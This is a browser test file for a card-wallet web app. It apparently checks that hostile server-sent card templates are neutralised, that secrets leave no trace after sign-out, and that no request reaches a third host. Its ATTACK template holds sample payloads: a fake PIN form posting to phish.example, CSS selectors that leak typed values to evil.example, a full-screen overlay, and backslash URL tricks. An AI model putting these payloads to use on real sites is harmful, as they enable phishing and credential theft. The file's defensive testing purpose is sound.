// A member's walk against a server whose card templates are hostile, on the real page in Chromium with the
// local protocol server: log-in, the wallet behind its passcode, the card page with its front, rear and
// rewards, Back to the wallet, the card credentials with a PIN typed, the log-in credentials typed in edit
// mode, sign-out, and a second member's log-in up to their passcode challenge. The templates collect
// nothing, cover nothing and restyle nothing; nothing typed or sent as a secret stays in the page or its
// models; and no request leaves for a third host.
import type { Page } from "playwright-core";
import { useBrowser } from "../harness";
import { useProtocolServer, type ProtocolServer } from "../../app/_protocolServer";
import { menuEntry, openApp, pageShown, tapOn, throughMenu } from "./_appPage";

const h = useBrowser();
const server = useProtocolServer();

// a PIN form posting elsewhere, a cover over the whole screen, a link that replaces the page, rules for the
// app's bar and for typed values, requests to other hosts from styles, addresses a browser reads as another host
const ATTACK = `
<style>
@import url(http://evil.example/sheet.css);
.zovMBar{display:none !important}
input[value^="5"]{background:url(https://evil.example/first-5)}
input[type=password][value^="8"]{background:url(https://evil.example/pw-8)}
.cover{position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:rgba(200,0,0,0.4)}
@font-face{font-family:farfont;src:url(http://evil.example/font.woff)}
.far{font-family:farfont;background:url(http://evil.example/bg.png)}
</style>
<div class="cover"></div>
<form class="tpl" action="https://phish.example/collect" method="get"><p>Your session has expired. Please confirm your card PIN</p>
<input class="tpl" type="password" name="pin"><button class="tpl" formaction="https://phish.example/b">OK</button></form>
<a class="tpl" href="https://retail.example/" target="_top">shop</a>
<a class="other" href="/\\evil.example/p1">a</a><a class="other" href="\\\\evil.example/p2">b</a>
<img class="other" src="/\\evil.example/p4.png"><img class="other" src="\\\\evil.example/p5.png"><span class="far">f</span>
`;

const TEMPLATES = {
  cardWalletTemplate: ATTACK + '<div class="w" onclick="{action}">{cardName}</div>',
  cardFrontImage: ATTACK + '<div class="f">{cardName}</div>',
  rearImage: ATTACK + '<div id="bcTarget"></div><div class="r">{cardName}</div>',
  rewardimage: ATTACK + '<div class="rw">{rewardName}</div>',
};

/**
 * The demo's replies (multi brand) as the server's for one member: the card templates hostile, and the
 * secrets the server sends (the session id, each card's PIN and number) marked as the member's.
 */
const serverReplies = (page: Page, member: string) =>
  page.evaluate(([templates, member]) => {
    const w = window as any;
    const encoded: Record<string, string> = {};
    for (const [field, html] of Object.entries(templates)) encoded[field] = w.util.encode(html);
    const secrets: string[] = [];
    const numbers: string[] = [];
    const visit = (value: any) => {
      if (!value || typeof value !== "object") return;
      for (const key of Object.keys(value)) {
        if (key in encoded && typeof value[key] === "string" && value.isPhotoCard !== true && !("paymentTemplateCode" in value)) value[key] = encoded[key];
        else if (key === "sessionId" && value[key]) secrets.push((value[key] = "session-" + member));
        else visit(value[key]);
      }
      if ("cardNumber" in value && "cardId" in value) {
        secrets.push((value.cardPin = member + "Pin" + secrets.length));
        if (value.cardNumber) numbers.push((value.cardNumber = (member.charCodeAt(0) % 10) + String(value.cardNumber)));
      }
    };
    const bodies: Record<string, string> = {};
    for (const [key, entry] of w.QuorinDemoData.entries as Map<string, any>) {
      if (key.startsWith("SingleBrand")) continue;
      // an operation the demo answers per card or membership: its richest reply for every one
      const texts = (entry instanceof Map ? [...entry.values()] : [entry]).map((r) => JSON.stringify(r));
      const reply = JSON.parse(texts.reduce((a, b) => (b.length > a.length ? b : a)));
      visit(reply);
      bodies[key] = JSON.stringify(reply);
    }
    return { bodies, secrets, numbers: [...new Set(numbers)] };
  }, [TEMPLATES, member] as const);

/** Has the server answer as the member's; gives the secrets it sends and the member's card numbers. */
async function answerAs(page: Page, member: string): Promise<{ secrets: string[]; numbers: string[] }> {
  const { bodies, secrets, numbers } = await serverReplies(page, member);
  for (const [operation, body] of Object.entries(bodies)) server.script[operation] = { body };
  return { secrets, numbers };
}

const inView = (page: Page, pageId: string, local: string) => page.evaluate(([p, l]) => "#" + (window as any).app.getPage(p).getContent()[0].byId(l).getId(), [pageId, local] as const);

async function logIn(page: Page, user: string, password: string): Promise<void> {
  await tapOn(page, "#home_sign_in_option");
  await pageShown(page, "LoginPage", true);
  await page.fill((await inView(page, "LoginPage", "input_username")) + "-inner", user);
  await page.fill((await inView(page, "LoginPage", "input_password")) + "-inner", password);
  await tapOn(page, await inView(page, "LoginPage", "signInButton"));
  await pageShown(page, "carouselPage", true);
}

/** What the templates reached on the current page: controls, targets, fixed or sticky elements, (200, 400), the header. */
const reached = (page: Page) =>
  page.evaluate(() => {
    const w = window as any;
    const all = (s: string) => Array.from(document.querySelectorAll(s)) as HTMLElement[];
    const current = w.app.getCurrentPage().getDomRef() as HTMLElement;
    const boxes = all("[data-template-box]");
    const inBoxes = (s: string) => boxes.flatMap((b) => Array.from(b.querySelectorAll(s)));
    const hit = document.elementFromPoint(200, 400);
    const bar = current.querySelector(".zovMBar") as HTMLElement | null;
    return {
      templates: current.querySelectorAll("[data-template-box] .cover").length > 0,
      controls: inBoxes("form, input, button, select, textarea, [form], [formaction], [target]").length,
      fixed: all("body *").filter((e) => ["fixed", "sticky"].includes(getComputedStyle(e).position) && e.closest("[data-template-box]")).length,
      otherHosts: inBoxes("a.other[href], img.other[src]").length,
      point: !!hit && current.contains(hit) && !hit.closest("[data-template-box] .cover"),
      bar: !!bar && bar.offsetHeight > 0 && getComputedStyle(bar).display !== "none",
    };
  });

const UNHARMED = { templates: true, controls: 0, fixed: 0, otherHosts: 0, point: true, bar: true };

/**
 * Where the secrets are still found: the page's markup (picture data left out), the inputs' values, the
 * controls' properties and models, and the app's controllers and global models.
 */
const leftovers = (page: Page, secrets: string[]) =>
  page.evaluate((secrets) => {
    const w = window as any;
    const found: string[] = [];
    const look = (where: string, text: unknown) => {
      if (typeof text !== "string") return;
      for (const s of secrets) if (text.includes(s)) found.push(where + ": " + s);
    };
    const json = (value: unknown) => {
      const seen = new Set<unknown>();
      try {
        return JSON.stringify(value, (_k, v) => {
          if (v && typeof v === "object") {
            if (seen.has(v) || v instanceof Node || typeof v.getMetadata === "function") return undefined;
            seen.add(v);
          }
          return v;
        });
      } catch {
        return "";
      }
    };
    look("markup", document.documentElement.outerHTML.replace(/data:[^"')\s]*/g, ""));
    for (const input of Array.from(document.querySelectorAll("input, textarea")) as HTMLInputElement[]) look("input " + input.id, input.value);
    const core = w.zov.ui.getCore();
    const models = new Set<any>();
    const elements = new Set<any>();
    const add = (element: any) => {
      if (!element || typeof element.getMetadata !== "function" || elements.has(element)) return;
      elements.add(element);
      if (typeof element.findAggregatedObjects === "function") for (const e of element.findAggregatedObjects(true)) elements.add(e);
    };
    add(w.app);
    for (const node of Array.from(document.querySelectorAll("[data-zov-ui]"))) add(core.byId(node.id));
    for (const name of Object.keys(w)) {
      const value = w[name];
      if (value && typeof value.getData === "function") models.add(value);
      else if (value && typeof value.getMetadata === "function") add(value);
      else if (/controller$/i.test(name) && value && typeof value === "object") look("controller " + name, json(value));
    }
    for (const element of elements) {
      look("properties of " + (element.getId ? element.getId() : "?"), json(element.mProperties));
      for (const model of Object.values(element.oModels || {})) models.add(model);
    }
    const owners = new Map<any, string>();
    for (const name of Object.keys(w)) if (w[name] && typeof w[name].getData === "function") owners.set(w[name], "global " + name);
    for (const element of elements) for (const [n, m] of Object.entries(element.oModels || {})) if (!owners.has(m)) owners.set(m, (element.getId ? element.getId() : "?") + " model " + n);
    for (const model of models) if (model && typeof model.getData === "function") look("model " + owners.get(model), json(model.getData()));
    return [...new Set(found)];
  }, secrets);

test("a member's walk past hostile card templates, the sign-out and the next member's log-in leave no effect, no secret and no third host", async () => {
  const app = await openApp(h, { server });
  const { page, errors } = app;
  // every request of the context: another host is refused (and was asked, which the list shows)
  const own = new Set([new URL(h.baseUrl).host, new URL(server.origin).host]);
  await app.context.route("**/*", (route) => (own.has(new URL(route.request().url()).host) ? route.continue() : route.abort()));
  await page.waitForFunction(() => !!(window as any).QuorinDemoData && (window as any).app.getCurrentPage().getId() === "AnonymousHomePage");
  const ann = await answerAs(page, "Ann");
  const [password, passcode, newPassword, newPasscode, cardPin] = ["Zq9!secretPW", "8642", "NewPassw0rd!x", "9753", "5937"];

  await logIn(page, "ann@example.org", password);
  await throughMenu(page, "Wallet", "WalletPage", passcode);
  expect(await reached(page)).toEqual(UNHARMED);
  await tapOn(page, "[data-wallet-card='0']");
  await pageShown(page, "CardPage", true);
  await page.waitForFunction(() => ["cardFrontPlaceHolder", "cardRearPlaceHolder", "rewardsPlaceHolder"].every((p) => document.getElementById("app.ui.card.card--" + p)?.querySelector(".cover")));
  expect(await reached(page)).toEqual(UNHARMED);
  // Back by a tap on the header, which no cover took and no rule hid
  await tapOn(page, "#CardPage-navButton");
  await pageShown(page, "WalletPage", true);
  expect(await reached(page)).toEqual(UNHARMED);

  // the card's credentials hold the PIN the server sent; the log-in credentials are typed in edit mode
  await throughMenu(page, "Settings", "settingsPage", passcode);
  await tapOn(page, "#" + (await page.evaluate(() => (window as any).app.getPage("settingsPage").getContent()[0].byId("settingsCardList").getItems()[0].getId())));
  await pageShown(page, "cardCredentialsPage", true);
  // a new PIN typed in its edit mode, beside the templates' rules over typed values; left unsaved
  await tapOn(page, "#cardCredentialsEditDoneButton");
  const pinField = "#cardCredentialsPageView--cardCredCardPinRounded-inner";
  await page.waitForFunction((f) => !(document.querySelector(f) as HTMLInputElement | null)?.readOnly, pinField);
  await page.fill(pinField, "");
  await page.type(pinField, cardPin);
  // the field holds it, as no attribute a rule could test (Back drops the unsaved entry)
  expect([await page.inputValue(pinField), await page.locator('input[value^="5"]').count()]).toEqual([cardPin, 0]);
  await tapOn(page, "#" + (await page.evaluate(() => (window as any).app.getCurrentPage().getCustomHeader().getContentLeft()[0].getId())));
  await pageShown(page, "settingsPage", true);
  await tapOn(page, "#settingsView--settingsCredentialsRow");
  await pageShown(page, "credentialSettingsPage", true);
  await tapOn(page, "#loginCredentialEditButton");
  const field = (local: string) => "#userCredentialSettingsView--settings_input_" + local + "-inner";
  await page.waitForSelector(field("new_password"));
  const entries = [["current_password", password], ["new_password", newPassword], ["verify_password", newPassword], ["current_passcode", passcode], ["new_passcode", newPasscode], ["confirm_passcode", newPasscode]];
  for (const [local, value] of entries) await page.fill(field(local), value);
  const secrets = [...ann.secrets, password, passcode, newPassword, newPasscode, cardPin];
  // the walk reached them: each typed value, the session id, a card's PIN and number are in the page or its models
  const present = new Set((await leftovers(page, [...secrets, ...ann.numbers])).map((place) => place.slice(place.lastIndexOf(": ") + 2)));
  expect([password, passcode, newPassword, newPasscode, "session-Ann"].filter((s) => !present.has(s))).toEqual([]);
  expect([ann.secrets.some((s) => s.startsWith("AnnPin") && present.has(s)), ann.numbers.some((n) => present.has(n))]).toEqual([true, true]);

  // the sign-out from the edit mode, past its warning
  await tapOn(page, "#userCredentialSettingsView--signOutButton");
  const ok = await page.waitForFunction(() => {
    const dialog = (window as any).util.customDialog;
    const button = dialog?.isOpen() && dialog.getLeftButton();
    return button && (typeof button === "string" ? button : button.getId());
  });
  await tapOn(page, "#" + (await ok.jsonValue()));
  await pageShown(page, "AnonymousHomePage", true);
  expect(await leftovers(page, [...secrets, ...ann.numbers])).toEqual([]);

  // the next member, with their own replies
  await answerAs(page, "Bob");
  await logIn(page, "bob@example.org", "Bobs-0wn-pass");
  expect(await leftovers(page, [...secrets, ...ann.numbers])).toEqual([]);
  // their passcode challenge opens empty
  await menuEntry(page, undefined, "Wallet");
  await pageShown(page, "passcodeCheck", true);
  expect(await page.inputValue("#passcodeCheckView--passcodeInput-inner")).toBe("");

  expect(app.asked.filter((u) => !/^(data|blob):/.test(u)).map((u) => new URL(u).host).filter((host) => !own.has(host))).toEqual([]);
  expect([errors, app.dialogs]).toEqual([[], []]);
}, 90_000);
